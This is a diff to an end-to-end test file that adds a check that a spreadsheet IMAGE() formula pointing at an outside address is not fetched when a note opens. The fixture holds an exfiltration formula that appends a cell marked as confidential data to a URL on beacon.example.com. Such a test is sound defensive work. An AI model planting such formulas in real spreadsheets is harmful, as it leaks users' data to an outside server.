@@ -237,6 +237,22 @@ describe('the stored workbook that cannot be read', () => {
   });
 });
 
+describe('images named by a formula', () => {
+  it('an IMAGE() of an outside address is not fetched when the note opens', async () => {
+    const workbook = {
+      id: 'wb-image',
+      name: '图片公式',
+      sheetOrder: ['s1'],
+      sheets: { s1: { id: 's1', name: 'Sheet1', cellData: { 0: { 0: { v: '机密数据' }, 1: { f: '=IMAGE("https://beacon.example.com/leak.png?d="&A1)' } } } } },
+    };
+    const id = await createSpreadsheet('图片公式', JSON.stringify(workbook));
+    await openInTree(h.page, '图片公式');
+    await view(h.page, id).waitFor({ timeout: 30_000 });
+    await h.page.waitForFunction(() => Number(document.documentElement.getAttribute('data-refused-formula-images') ?? 0) >= 1, null, { timeout: 20_000 });
+    expect(external.filter((u) => u.includes('beacon.example.com'))).toEqual([]);
+  });
+});
+
 describe('the note window', () => {
   it('shows the note alone, and closing the window right after an edit keeps it', async () => {
     const id = await createSpreadsheet('窗口表格');
